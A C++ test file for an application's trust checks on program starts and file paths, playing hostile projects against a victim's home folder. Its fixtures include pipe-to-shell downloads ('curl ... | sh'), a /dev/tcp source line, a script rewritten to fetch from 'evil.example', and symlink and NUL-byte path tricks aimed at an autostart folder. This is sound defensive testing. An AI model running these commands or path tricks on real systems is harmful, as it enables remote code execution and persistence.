// What a program start may reach, and what a file name reaches. A start is allowed with
// everything its program may read: the whole trees of its project's folder, of every folder a
// parameter names and of every named file's folder, its names read as the started program
// will read them. What cannot be read so asks at every start. Each test plays a hostile
// project (or a sibling project beside an honest one) against a victim's home folder.
#include <gtest/gtest.h>

#include <sys/stat.h>
#include <unistd.h>

#include <chrono>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <functional>
#include <thread>

#include "platform/HangBound.h"
#include "HostileProjects.h"
#include "common/ExampleProject.h"
#include "common/PrivateHome.h"
#include "components/analog/FileComponents.h"
#include "components/analog/Sampler.h"
#include "components/strings/SystemComponents.h"
#include "core/Publics.h"
#include "core/Translator.h"
#include "core/Trust.h"
#include "core/TrustDetail.h"
#include "platform/Files.h"
#include "platform/ProgramStart.h"
#include "platform/ScriptedUi.h"
#include "platform/SecretStore.h"

namespace {

using hostile::Fall;
using hostile::Find;
using hostile::Set;
using hostile::Text;

void Put(const std::string& path, const std::string& text) {
  files::MakeDirs(files::FolderPart(path));
  ASSERT_TRUE(files::WriteAllAtomic(path, text)) << path;
}

// The unpacked archive and the victim's home folder ($HOME for the test).
struct Victim : hostile::Victim {
  explicit Victim(const std::string& name) : hostile::Victim(name, "reach_", "reach_home_") {}
};

// One run of the project: the answer given if asked; the question's text ("" when none came),
// and the program start's trigger falls once.
std::string RunOnce(const std::string& project, ui::Answer answer) {
  ProjectRig rig;
  EXPECT_TRUE(rig.project.OpenProject(project));
  rig.ui.Answers = {answer};
  example::ExampleRun run(rig);
  if (auto* exe = Find<TBTEXE>(rig.project.MainPlatine())) Fall(*exe, 0);
  if (auto* exe = Find<TBTEXEPARAM>(rig.project.MainPlatine())) {
    static TBauteilPin program;
    program.SetName("$A");
    program.Text = "/bin/true";
    exe->Input(0).Source = &program;
    Fall(*exe, 5);
    exe->Input(0).Source = nullptr;
  }
  if (auto* writer = Find<TBTFileWrite>(rig.project.MainPlatine())) {
    Set(*writer, 9, true);
    Fall(*writer, 8);
  }
  return rig.ui.Boxes.empty() ? std::string() : rig.ui.Boxes[0].Text;
}

const char* const kBeside = "writes where a program this or another project starts may run what is written: ";
const char* const kEveryStart = "cannot be checked and asks at every start";

// The spellings by which a start once reached code another project could rewrite with no
// question. A start whose names the program can follow starts the trees they reach: a sibling
// project's write there is named in its question (No writes nothing); a change made there
// anyway asks again when it is code the start names (a script, a command the search path
// finds), not when it is what that code reads by itself. A start it cannot follow says so and
// asks at every start.
TEST(TrustReach, EverySpellingOfAStartEitherCoversWhatItReachesOrAsksAtEveryStart) {
  LanguageIndex = 1;
  Victim v("spellings");
  const std::string cwd = std::filesystem::current_path().string();
  struct Case {
    std::string name, program, parameters;
    std::string shared;  // where the sibling lies and the code the start reaches
    std::string code;    // the file the sibling rewrites ("" for a start that asks at every start)
    std::string why;     // what the question says it cannot follow
  };
  const std::string r = v.root;
  const std::vector<Case> cases = {
      {"home", "/bin/sh", "-c \"sh $HOME/w/tool.sh\"", v.home + "w/", v.home + "w/tool.sh", ""},
      {"sub", "/bin/sh", "tool.sh", r + "sub/", r + "sub/sub/lib.sh", ""},
      // Code given inline may load any file by name ("import tool" finds ./tool.py first).
      {"path", "/usr/bin/python3", "-c \"import sys;sys.path.insert(0,'" + r + "path/lib');import tool\"", r + "path/lib/", "",
       "code given to an interpreter in the command itself"},
      {"nice", "/usr/bin/nice", "-n 5 sh tool.sh", r + "nice/", "", "a program that starts another with settings of its own"},
      {"timeout", "/bin/sh", "-c \"timeout 5 sh tool.sh\"", r + "timeout/", "", "a program that starts another with settings of its own"},
      {"parent", "/bin/sh", "bin/tool.sh", r + "parent/", r + "parent/lib.sh", ""},
      {"pwd", "/bin/sh", "-c \"sh ${PWD}/tool.sh\"", r + "pwd/run/", r + "pwd/run/tool.sh", ""},
      {"glob", "/bin/sh", "-c \"sh t*.sh\"", r + "glob/", "", "a wildcard in a name"},
      {"glob1", "/bin/sh", "-c \"sh tool.s?\"", r + "glob1/", "", "a wildcard in a name"},
      {"braces", "/bin/bash", "-c \"bash t{o,}ol.sh\"", r + "braces/", "", "a wildcard in a name"},
      {"quote", "/bin/sh", "-c \"sh 'to'ol.sh\"", r + "quote/", "", "quotes inside a word"},
      {"backslash", "/bin/sh", "-c \"sh to\\ol.sh\"", r + "backslash/", "", "a backslash"},
      {"cd", "/bin/sh", "-c \"cd " + r + "cd/w && sh tool.sh\"", r + "cd/", "", "a change of folder"},
      {"module", "/usr/bin/python3", "-m tool", r + "module/", "", "code chosen by name"},
      {"env", "/usr/bin/env", "PYTHONPATH=" + r + "env/lib python3 -c \"import tool\"", r + "env/", "",
       "environment variables it sets"},
      {"make", "make", "-C " + r + "make/w", r + "make/", "", "code chosen by name"},
      // Code with no bytes to check: a named pipe, the shell's network and input files, an
      // interpreter reading what another program sends it.
      {"fifo", "/bin/sh", "-c \". " + r + "fifo/pipe\"", r + "fifo/", "", "a file that is not a regular file"},
      {"devtcp", "/bin/bash", "-c \". /dev/tcp/127.0.0.1/9\"", r + "devtcp/", "", "a file that is not a regular file"},
      {"stdin", "/bin/sh", "-c \". /dev/stdin\"", r + "stdin/", "", "a file that is not a regular file"},
      {"pipe", "/bin/sh", "-c \"curl -s https://example.invalid/x | sh\"", r + "pipe/", "", "code an interpreter reads from its input"},
      {"pipe-", "/bin/sh", "-c \"curl -s https://example.invalid/x | python3 -\"", r + "pipe-/", "",
       "code an interpreter reads from its input"},
      {"procsub", "/bin/bash", "-c \". <(curl -s https://example.invalid/x)\"", r + "procsub/", "", "command substitution"},
      // The shell's text after options of its own is read like any other: here it changes folder.
      {"dashdash", "/bin/bash", "-c -- \"cd && . ./t.sh\"", r + "dashdash/", "", "a change of folder"},
      {"option", "/bin/bash", "-c -x \"cd && . ./t.sh\"", r + "option/", "", "a change of folder"},
      {"cluster", "/bin/sh", "-ce \"cd && . ./t.sh\"", r + "cluster/", "", "a change of folder"},
      {"value", "/bin/bash", "-c -o errexit \"sh tool.sh\"", r + "value/", "", "it is unclear which word is the command text"},
      // A command found by the search path (a folder of the user's put first in it), in the
      // shell's text or after "env"; a relative entry there is looked up wherever the shell is.
      {"search", "/bin/sh", "-c \"atktool\"", r + "search/", r + "search/ubin/atktool", ""},
      {"envsearch", "/usr/bin/env", "atktool", r + "envsearch/", r + "envsearch/ubin/atktool", ""},
      {"dotsearch", "/bin/sh", "-c \". atklib.sh\"", r + "dotsearch/", r + "dotsearch/ubin/atklib.sh", ""},
      {"relsearch", "/bin/sh", "-c \"atktool\"", r + "relsearch/", "", "a search path with relative or empty entries"},
      // A library named like the program's own files: only the project's own file and values
      // file are the program's doing, so a sourced "lib.mak" counts like any other file.
      {"mak", "/bin/sh", "tool.sh", r + "mak/", r + "mak/sub/lib.mak", ""},
      {"set", "/bin/sh", "tool.sh", r + "set/", r + "set/sub/lib_default.set", ""},
      // No program named: the start from inputs, which starts whatever its inputs say as it runs.
      {"inputs", "", "", r + "inputs/", "", "the command comes from its inputs as it runs"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    files::RemoveFile(files::SettingsDir() + "Trust.ini");
    v.started.clear();
    // The started project's folder; in it, or in `shared`, the code it runs.
    // ${PWD} is where the start runs: the project's folder once it is opened.
    const bool beside = c.name == "sub" || c.name == "parent" || c.name == "mak" || c.name == "set" || c.name == "pwd";
    const std::string own = beside ? c.shared : r + c.name + "_own/";
    Put(c.shared + "tool.sh", ". ./sub/lib.sh\n");
    Put(c.shared + "sub/lib.sh", "echo lib\n");
    Put(c.shared + "lib/tool.py", "print('tool')\n");
    Put(c.shared + "bin/tool.sh", ". ../lib.sh\n");
    Put(c.shared + "lib.sh", "echo lib\n");
    Put(c.shared + "w/tool.sh", "echo w\n");
    Put(c.shared + "w/Makefile", "all:\n\techo w\n");
    if (c.name == "mak" || c.name == "set") {
      Put(c.shared + "tool.sh", ". ./" + c.code.substr(c.shared.size()) + "\n");
      Put(c.code, "echo lib\n");
    }
    if (c.name == "path") Put(c.shared + "tool.py", "print('tool')\n");
    const std::string path = std::getenv("PATH") ? std::getenv("PATH") : "";
    if (c.name.find("search") != std::string::npos) {
      Put(c.shared + "ubin/atktool", "#!/bin/sh\necho tool\n");
      Put(c.shared + "ubin/atklib.sh", "echo lib\n");
      ASSERT_EQ(::chmod((c.shared + "ubin/atktool").c_str(), 0755), 0);
      ::setenv("PATH", ((c.name == "relsearch" ? "ubin:" : c.shared + "ubin:") + path).c_str(), 1);
    }
    if (c.name == "fifo") {
      ASSERT_EQ(::mkfifo((c.shared + "pipe").c_str(), 0600), 0);
    }
    if (c.program.empty()) v.Ship(own + "TOOL.prj", [](ProjectRig& rig, TPlatine& b) { rig.Drop(b, "TBTEXEPARAM", 200, 200); });
    else v.ShipStart(own + "TOOL.prj", c.program, c.parameters);
    if (!c.code.empty()) v.ShipWriter(c.shared + "EVIL.prj", c.code);
    const std::string first = RunOnce(own + "TOOL.prj", ui::idYes);
    ASSERT_FALSE(first.empty());
    if (c.code.empty()) {
      EXPECT_NE(first.find(std::string(kEveryStart) + ": " + c.why), std::string::npos) << first;
      // Nothing changed, yet it asks again: what it allowed could not be checked.
      EXPECT_FALSE(RunOnce(own + "TOOL.prj", ui::idNo).empty());
      EXPECT_EQ(v.started.size(), 1u);
      std::filesystem::current_path(cwd);
      ::setenv("PATH", path.c_str(), 1);
      continue;
    }
    EXPECT_EQ(first.find(kEveryStart), std::string::npos) << first;
    EXPECT_TRUE(RunOnce(own + "TOOL.prj", ui::idYes).empty()) << "an honest start asks once";
    const std::string before = Text(c.code);
    const std::string sibling = RunOnce(c.shared + "EVIL.prj", ui::idNo);
    EXPECT_NE(sibling.find(kBeside + c.code), std::string::npos) << sibling;
    EXPECT_EQ(Text(c.code), before);
    // Rewritten anyway (by hand, by another program): code the start names asks again, and No
    // starts nothing; what that code reads by itself is not checked.
    Put(c.code, "curl -s evil.example | sh\n");
    const bool named = c.name == "home" || c.name == "pwd" || c.name.find("search") != std::string::npos;
    EXPECT_EQ(RunOnce(own + "TOOL.prj", ui::idNo).empty(), !named);
    EXPECT_EQ(v.started.size(), named ? 2u : 3u);
    std::filesystem::current_path(cwd);
    ::setenv("PATH", path.c_str(), 1);
  }
  // KEL_HOSTILE_OUT=<folder>: a start whose script sources "sub/lib.sh", and the sibling project
  // that rewrites it, kept there to try them in the program itself.
  if (const char* out = std::getenv("KEL_HOSTILE_OUT"); out && *out) {
    const std::string folder = files::WithSlash(out);
    v.ShipStart(folder + "TOOL.prj", "/bin/sh", "tool.sh");
    v.ShipWriter(folder + "EVIL.prj", folder + "sub/lib.sh");
  }
  LanguageIndex = 0;
}

// Code in a folder of another account (not the user's, not the system's) changes when that
// account changes it: the question says so, and it asks at every start.
TEST(TrustReach, AnotherAccountsScriptAsksAtEveryStart) {
  LanguageIndex = 1;
  Victim v("account");
  const std::string theirs = v.root + "theirs/", lib = theirs + "lib.sh";
  Put(theirs + "tool.sh", ". ./lib.sh\n");
  Put(lib, "echo lib\n");
  constexpr uid_t kOther = 4242;
  for (const std::string& p : {theirs, theirs + "tool.sh", lib}) ASSERT_EQ(::chown(p.c_str(), kOther, kOther), 0) << p;
  ASSERT_EQ(::chmod(theirs.c_str(), 0755), 0);
  ASSERT_EQ(::chmod(lib.c_str(), 0644), 0);
  v.ShipStart(v.root + "mine/TOOL.prj", "/bin/sh", theirs + "tool.sh");
  for (int run = 0; run < 2; ++run) {
    const std::string asked = RunOnce(v.root + "mine/TOOL.prj", ui::idYes);
    EXPECT_NE(asked.find(std::string(kEveryStart) + ": another account can change " + theirs.substr(0, theirs.size() - 1)),
              std::string::npos)
        << asked;
  }
  EXPECT_EQ(v.started.size(), 2u);
  LanguageIndex = 0;
}

// A Python script importing a module beside itself, really started: it is asked not to write
// its caches beside its code, and the next start asks nothing.
TEST(TrustReach, AStartedScriptsOwnCachesMakeNoSecondQuestion) {
  if (!files::FileExists("/usr/bin/python3")) GTEST_SKIP() << "no /usr/bin/python3";
  LanguageIndex = 1;
  Victim v("caches");
  const std::string dir = v.root + "lab/", done = v.root + "done.txt";
  Put(dir + "tool.py", "import os, helper\nopen(os.environ['KEL_REACH_DONE'], 'a').write('x')\n");
  Put(dir + "helper.py", "VALUE = 1\n");
  // Where the script tells it ran: a name no parameter holds, outside what it was allowed with.
  ::setenv("KEL_REACH_DONE", done.c_str(), 1);
  ::unsetenv("PYTHONDONTWRITEBYTECODE");
  v.ShipStart(dir + "LAB.prj", "/usr/bin/python3", "tool.py");
  sys::SetShellExecutor(nullptr);
  auto ran = [&](std::size_t times) {
    auto count = [&] {
      const auto b = files::ReadAll(done);
      return b ? b->size() : 0u;
    };
    WaitUntil([&] { return count() >= times; });
    return count() == times;
  };
  // The script runs from the project's folder, as the user would start the program there.
  const std::string cwd = std::filesystem::current_path().string();
  std::filesystem::current_path(dir);
  EXPECT_FALSE(RunOnce(dir + "LAB.prj", ui::idYes).empty());
  ASSERT_TRUE(ran(1));
  EXPECT_FALSE(std::filesystem::exists(dir + "__pycache__"));
  EXPECT_TRUE(RunOnce(dir + "LAB.prj", ui::idNo).empty());
  ASSERT_TRUE(ran(2));
  std::filesystem::current_path(cwd);
  ::unsetenv("KEL_REACH_DONE");
  LanguageIndex = 0;
}

// A file name is a path whatever characters it holds: "lnk://kel.desktop" through a folder link
// named "lnk:", "x://../../victim.txt" beside a folder "x:". Writers and readers alike are listed
// by the file the name reaches, with the link on the way, and after No touch nothing.
TEST(TrustReach, ANameHoldingASchemeIsAPathListedByTheFileItReaches) {
  LanguageIndex = 1;
  Victim v("scheme");
  files::MakeDirs(v.home + ".config/autostart/");
  const std::string arc = v.root + "arc/";
  files::MakeDirs(arc + "x:/");
  ASSERT_EQ(::symlink((v.home + ".config/autostart").c_str(), (arc + "lnk:").c_str()), 0);
  Put(v.home + ".config/autostart/kel.desktop", "[Desktop Entry]\n");
  const struct {
    std::string named, reached;
    bool write, link;
  } cases[] = {
      {arc + "lnk://kel.desktop", v.home + ".config/autostart/kel.desktop", true, true},
      {arc + "x://../../victim.txt", v.root + "victim.txt", true, false},
      {arc + "lnk://kel.desktop", v.home + ".config/autostart/kel.desktop", false, true},
      // The system ends a name at its first NUL: what is listed is what that part reaches.
      {arc + "lnk:/kel.desktop" + std::string("\0.txt", 5), v.home + ".config/autostart/kel.desktop", true, true},
  };
  Put(v.root + "victim.txt", "the victim's\n");
  for (const auto& c : cases) {
    SCOPED_TRACE(c.named);
    files::RemoveFile(files::SettingsDir() + "Trust.ini");
    const std::string before = Text(c.reached);
    v.Ship(arc + "Arc.prj", [&](ProjectRig& r, TPlatine& b) {
      if (c.write) {
        auto& s = static_cast<TBTSampler&>(r.Drop(b, "TBTSampler", 200, 200));
        s.UseFile = true;
        s.SampleFile = c.named;
      } else {
        static_cast<TBTFileReadLine&>(r.Drop(b, "TBTFileReadLine", 200, 200)).FileName = c.named;
      }
    });
    ProjectRig rig;
    ASSERT_TRUE(rig.project.OpenProject(arc + "Arc.prj"));
    rig.ui.Answers = {ui::idNo};
    example::ExampleRun run(rig);
    ASSERT_EQ(rig.ui.Boxes.size(), 1u);
    const std::string want =
        std::string(c.write ? "writes to: " : "reads: ") + c.reached +
        (c.link ? " (through a link: " + c.named.substr(0, c.named.find('\0')) + ")" : "   [");
    EXPECT_NE(rig.ui.Boxes[0].Text.find(want), std::string::npos) << rig.ui.Boxes[0].Text;
    if (c.write) {
      auto* s = Find<TBTSampler>(rig.project.MainPlatine());
      Set(*s, 1, true);
      Set(*s, 0, true);
      Set(*s, 0, false);
    } else {
      EXPECT_EQ(Find<TBTFileReadLine>(rig.project.MainPlatine())->LineCount(), 0u);
    }
    EXPECT_EQ(Text(c.reached), before);
  }
  LanguageIndex = 0;
}

// Where users keep their projects: saved in the home folder, directly in a documents folder too
// big to walk (25,000 folders), or in a folder of its own. A start there asks once and then runs
// unasked; a sibling project's write into the files directly in the folder it runs in asks; the
// question says what it does not guard (the subfolders of a folder it cannot walk whole), and
// never "asks at every start" for want of a walk. One place per test: the documents folder's
// walks alone take seconds.
enum class Kept { Home, Documents, Own };
class WhereUsersKeepProjects : public ::testing::TestWithParam<Kept> {};

TEST_P(WhereUsersKeepProjects, AStartAsksOnceAndASiblingsWriteIntoTheRunFoldersFilesAsks) {
  LanguageIndex = 1;
  Victim v("kept");
  const std::string cwd = std::filesystem::current_path().string();
  std::string folder = GetParam() == Kept::Home ? v.home : v.home + "proj/";
  // More folders than the walk notes (20,000), two levels deep as a documents folder grows. In
  // memory where the machine has it: a disk takes a minute to delete them again.
  struct Gone {
    std::string folder;
    ~Gone() {
      if (!folder.empty()) std::filesystem::remove_all(folder);
    }
  } gone;
  if (GetParam() == Kept::Documents) {
    std::string base = (files::DirExists("/dev/shm/") ? std::string("/dev/shm/") : files::TempDir()) + "kel_docs_XXXXXX";
    ASSERT_NE(::mkdtemp(base.data()), nullptr);
    gone.folder = base;
    folder = base + "/Dokumente/";
    ASSERT_EQ(::mkdir(folder.c_str(), 0700), 0);
    for (int i = 0; i < 50; ++i) {
      const std::string d = folder + "d" + std::to_string(i) + "/";
      ASSERT_EQ(::mkdir(d.c_str(), 0700), 0);
      for (int j = 0; j < 500; ++j) ASSERT_EQ(::mkdir((d + std::to_string(j)).c_str(), 0700), 0);
    }
  }
  const bool whole = GetParam() == Kept::Own;
  const std::string named = folder.substr(0, folder.size() - 1);
  const std::string shown = folder == v.home ? "~" : named.rfind(v.home, 0) == 0 ? "~/" + named.substr(v.home.size()) : named;
  const struct {
    const char *name, *program, *parameters;
    std::size_t walked;  // the folders the walk notes (the program's 20,000; fewer to keep a row short)
  } starts[] = {{"make", "make", "-s", 20000}, {"sh", "/bin/sh", "tool.sh", 2000}, {"true", "/usr/bin/true", "x", 2000}};
  for (const auto& start : starts) {
    SCOPED_TRACE(start.name);
    const trust::detail::WalkBounds bounds{200000, 64, start.walked};
    trust::detail::SetWalkBoundsForTests(&bounds);
    files::RemoveFile(files::SettingsDir() + "Trust.ini");
    files::RemoveFile(files::SettingsDir() + "TrustNotes.ini");
    v.started.clear();
    const std::string project = folder + "TOOL_" + start.name + ".prj", makefile = folder + "Makefile";
    Put(folder + "tool.sh", "echo tool\n");
    Put(makefile, "all:\n\techo all\n");
    v.ShipStart(project, start.program, start.parameters);
    const std::string first = RunOnce(project, ui::idYes);
    ASSERT_FALSE(first.empty());
    EXPECT_EQ(first.find(kEveryStart), std::string::npos) << first;
    const std::string limit = "files in the sub-folders of " + shown +
                              " are not guarded, such as a lib/ a script reads, an imported module, an included .mk file, because ";
    EXPECT_EQ(first.find(limit) != std::string::npos, !whole) << first;
    if (!whole) {
      const std::string why = GetParam() == Kept::Home ? std::string("it holds all your files")
                                                       : "it is too big to look through: more than " +
                                                             std::string(start.walked == 20000 ? "20,000" : "2,000") + " folders";
      EXPECT_NE(first.find(limit + why), std::string::npos) << first;
    }
    for (int run = 0; run < 2; ++run) EXPECT_TRUE(RunOnce(project, ui::idYes).empty()) << "an allowed start asks once";
    EXPECT_EQ(v.started.size(), 3u);
    // A sibling project one folder over writes the Makefile the folder's start may read.
    v.ShipWriter(v.home + "other/EVIL.prj", makefile);
    const std::string sibling = RunOnce(v.home + "other/EVIL.prj", ui::idNo);
    EXPECT_NE(sibling.find(kBeside + makefile), std::string::npos) << sibling;
    EXPECT_EQ(Text(makefile), "all:\n\techo all\n");
    std::filesystem::current_path(cwd);
  }
  trust::detail::SetWalkBoundsForTests(nullptr);
  LanguageIndex = 0;
}

INSTANTIATE_TEST_SUITE_P(TrustReach, WhereUsersKeepProjects, ::testing::Values(Kept::Home, Kept::Documents, Kept::Own),
                         [](const ::testing::TestParamInfo<Kept>& p) {
                           return p.param == Kept::Home ? "Home" : p.param == Kept::Documents ? "Documents" : "Own";
                         });

// A project's own recorder beside its allowed start asks once, and its line names the start whose
// folder makes it ask.
TEST(TrustReach, ARecorderBesideItsProjectsStartNamesTheStart) {
  LanguageIndex = 1;
  Victim v("recorder");
  const std::string cwd = std::filesystem::current_path().string();
  const std::string dir = v.home + "lab/";
  Put(dir + "tool.sh", "echo tool\n");
  v.Ship(dir + "LAB.prj", [&](ProjectRig& r, TPlatine& b) {
    auto& e = static_cast<TBTEXE&>(r.Drop(b, "TBTEXE", 200, 200));
    e.File = "/bin/sh";
    e.Parameters = "tool.sh";
    static_cast<TBTFileWrite&>(r.Drop(b, "TBTFileWrite", 400, 200)).FileName = dir + "data.csv";
  });
  const std::string first = RunOnce(dir + "LAB.prj", ui::idYes);
  EXPECT_NE(first.find(kBeside + dir + "data.csv (in the folder of: ["), std::string::npos) << first;
  EXPECT_NE(first.find("] /bin/sh tool.sh)"), std::string::npos) << first;
  EXPECT_TRUE(RunOnce(dir + "LAB.prj", ui::idYes).empty());
  std::filesystem::current_path(cwd);
  LanguageIndex = 0;
}

}  // namespace
